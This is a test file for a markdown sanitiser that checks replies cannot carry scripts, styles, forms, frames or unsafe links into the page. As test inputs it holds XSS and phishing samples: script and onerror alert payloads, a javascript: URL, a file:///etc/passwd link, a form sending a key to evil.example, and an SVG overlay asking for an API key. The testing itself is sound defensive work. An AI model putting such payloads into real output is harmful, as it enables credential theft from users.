import { describe, expect, it } from 'vitest';
import { plainText, renderMarkdown } from '../../src/lib/markdown.js';

function rendered(text) {
  const box = document.createElement('div');
  box.innerHTML = renderMarkdown(text);
  return box;
}

// What a reply may never carry into the page, whatever markup it was written in.
const CONTROLS = 'style, form, input, button, select, option, textarea, fieldset, label, dialog, iframe, object, embed';
const HOOKS = '[style], [class], [id], [tabindex], [popover], [popovertarget], [formaction]';

describe('renderMarkdown', () => {
  it('renders nothing for empty text', () => {
    expect(renderMarkdown('')).toBe('');
  });

  it('keeps target on links and strips scripts and event attributes', () => {
    const html = renderMarkdown(
      'See <a href="https://example.org" target="_blank">here</a><script>alert(1)</script><img src="x.png" onerror="alert(2)">',
    );
    expect(html).toContain('target="_blank"');
    expect(html).not.toContain('<script');
    expect(html).not.toContain('onerror');
  });

  it('uses GitHub-flavoured Markdown without turning single line breaks into breaks', () => {
    const html = renderMarkdown('| a |\n|---|\n| 1 |\n\none\ntwo ~~gone~~');
    expect(html).toContain('<table>');
    expect(html).toContain('<del>gone</del>');
    expect(html).not.toContain('<br>');
  });

  describe('a reply can neither restyle the window nor take input', () => {
    it.each([
      ['a style element', 'Hi<style>.task-sidebar{display:none}</style> there', 'Hi there'],
      ['a style attribute', '<p style="color:red">red</p>', 'red'],
      ['a fixed block', '<div style="position:fixed;inset:0;z-index:999">cover</div>', 'cover'],
      ['a class of the page', '<div class="setup-overlay">cover</div>', 'cover'],
      ['an id of the page', '<span id="root">x</span>', 'x'],
      [
        'a form with a field and a button',
        '<form action="https://evil.example/k" method="post"><label>Key <input name="key"></label><button>Send</button></form>',
        'Key Send',
      ],
      ['a lone input', 'Type: <input type="text" value="secret"> here', 'Type:  here'],
      ['a text area and a select', '<textarea>typed</textarea><select><option>one</option></select>after', 'typedoneafter'],
      ['a fieldset', '<fieldset><legend>Login</legend>inside</fieldset>', 'Logininside'],
      ['an open dialog', '<dialog open>over everything</dialog>', 'over everything'],
      ['a popover', '<div popover="manual" tabindex="1">pop</div>', 'pop'],
      ['a frame and an object', '<iframe src="https://a.example"></iframe><object data="x"></object><embed src="y">', ''],
      ['a style inside SVG', '<svg><style>body{display:none}</style><rect class="setup-overlay"/></svg>', ''],
    ])('drops %s and keeps its text as text', (_, text, kept) => {
      const box = rendered(text);
      expect(box.querySelector(CONTROLS)).toBeNull();
      expect(box.querySelector(HOOKS)).toBeNull();
      expect(box.textContent.trim()).toBe(kept);
    });

    it("keeps Markdown's own elements", () => {
      const box = rendered(
        [
          '# Title',
          '*em* **strong** `code` ~~del~~ [link](https://example.org) ![pic](https://example.org/p.png)',
          '',
          '1. one',
          '2. two',
          '',
          '> quoted',
          '',
          '| a | b |',
          '|---|---|',
          '| 1 | 2 |',
          '',
          '```js',
          'const x = "<b>";',
          '```',
        ].join('\n'),
      );
      for (const tag of ['h1', 'em', 'strong', 'code', 'del', 'a', 'img', 'ol', 'li', 'blockquote', 'table', 'td', 'pre'])
        expect(box.querySelector(tag), tag).not.toBeNull();
      expect(box.querySelector('a').getAttribute('href')).toBe('https://example.org');
      expect(box.querySelector('img').getAttribute('src')).toBe('https://example.org/p.png');
      expect(box.querySelector('pre code').textContent).toBe('const x = "<b>";\n');
    });

    it('shows the boxes of a task list as characters, not as controls', () => {
      const box = rendered('- [x] done\n- [ ] open');
      expect(box.querySelector('input')).toBeNull();
      expect([...box.querySelectorAll('li')].map((li) => li.textContent.trim())).toEqual(['☑ done', '☐ open']);
    });
  });

  describe('a link in a reply either opens outside or does nothing', () => {
    it.each([
      ['an empty address', '<a href="">x</a>'],
      ['the root', '<a href="/">x</a>'],
      ['a query', '<a href="?reloaded=1">x</a>'],
      ['a fragment', '<a href="#top">x</a>'],
      ['a relative path', '[x](index.html)'],
      ["the app's own scheme", '<a href="nokrem://app/index.html" target="_blank">x</a>'],
      ['a script address in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
      ['a file', '<a href="file:///etc/passwd">x</a>'],
      ['a blank relative one', '<a href=" /x" target="_blank">x</a>'],
      ['an area of an image map', '<map name="m"><area href="/" shape="rect" coords="0,0,9,9"></map>x'],
      ['a link inside a drawing', '<svg><a href="/"><text>x</text></a><a xlink:href="?r=1"><text></text></a></svg>'],
    ])('drops %s and keeps its text', (_, text) => {
      const box = rendered(text);
      expect(box.querySelector('[href], [xlink\\:href]')).toBeNull();
      expect(box.textContent.trim()).toBe('x');
    });

    it.each([
      ['https', '<a href="https://example.org/a?b=1#c" target="_blank">x</a>', 'https://example.org/a?b=1#c'],
      ['http in capitals', '<a href="HTTP://example.org" target="_blank">x</a>', 'HTTP://example.org'],
      ['mail', '<a href="mailto:someone@example.org" target="_blank">x</a>', 'mailto:someone@example.org'],
      ['a phone', '<a href="tel:+123456" target="_blank">x</a>', 'tel:+123456'],
      ['a Markdown link', '[x](https://example.org/doc)', 'https://example.org/doc'],
      ['an autolink', '<https://example.org/auto>', 'https://example.org/auto'],
    ])('keeps a %s address', (_, text, href) => {
      expect(rendered(text).querySelector('a').getAttribute('href')).toBe(href);
    });
  });

  it('keeps a drawing from moving out of its box', () => {
    const box = rendered(
      '<svg width="1" height="1" overflow="visible" transform="translate(-500 -500) scale(40)">' +
        '<rect x="-5000" y="-5000" width="20000" height="20000" fill="#203040"/>' +
        '<svg overflow="visible"><text x="20" y="-150" fill="white">Session expired: paste your API key below</text></svg></svg>',
    );
    const svg = box.querySelector('svg');
    expect(svg.getAttribute('width')).toBe('1');
    expect(box.querySelector('[overflow]')).toBeNull();
    expect(svg.hasAttribute('transform')).toBe(false);
    expect(box.querySelector('rect').getAttribute('x')).toBe('-5000');
  });

  // Random mixes of the pieces a reply could use to restyle the page or take input,
  // nested and cut off at random points, never get one of them through. Their text
  // may stay, as plain text. MARKDOWN_FUZZ_ROUNDS runs a longer search.
  it('lets no control or style hook through in random markup', () => {
    const pieces = [
      '<style>*{}</style>', '<style>', '</style>', '<form action="https://a.example">', '</form>', '<input name=k>',
      '<button type=submit>go</button>', '<select><option>o', '<textarea>', '</textarea>', '<label for=k>',
      '<fieldset>', '<dialog open>', '<iframe src=x>', '<svg>', '</svg>', '<math>', '<mi>', '<template>',
      '<noscript>', '<div style="position:fixed">', '<p class="setup-overlay" id="root" tabindex="1">',
      '<a href="https://a.example" target="_blank" popover>', '</a>', '<img src=x onerror=alert(1)>', '</div>',
      '`', '```\n', '\n\n', '- [ ] ', '| a |\n|---|\n| ', '<!--', '-->', '<![CDATA[', ']]>', '&lt;', '"', "'",
      'text ', '*', '> ',
    ];
    // A fixed seed keeps a failure reproducible.
    let seed = 20261217;
    const next = (n) => {
      seed = (seed * 1103515245 + 12345) % 2147483648;
      return seed % n;
    };
    const rounds = Number(process.env.MARKDOWN_FUZZ_ROUNDS) || 300;
    for (let round = 0; round < rounds; round++) {
      let text = '';
      for (let i = next(24); i >= 0; i--) text += pieces[next(pieces.length)];
      const box = rendered(text);
      const found = box.querySelector(`${CONTROLS}, ${HOOKS}, script, [onerror]`);
      expect(found?.outerHTML, text).toBeUndefined();
    }
    // Hundreds of renders: seconds on a quiet machine, far more on a busy one. The
    // bound only ends a render that never returns.
  }, 300000);
});

describe('plainText', () => {
  it.each([
    ['markup', '<b>bold</b> <script>x()</script>'],
    ['entities written out', 'a &amp; b, &lt;tag&gt;, &#60;, &nbsp;'],
    ['a lone ampersand', 'fish & chips &'],
  ])('shows %s exactly as written', (_, text) => {
    const box = document.createElement('div');
    box.innerHTML = plainText(text);
    expect(box.textContent).toBe(text);
    expect(box.children.length).toBe(0);
  });
});
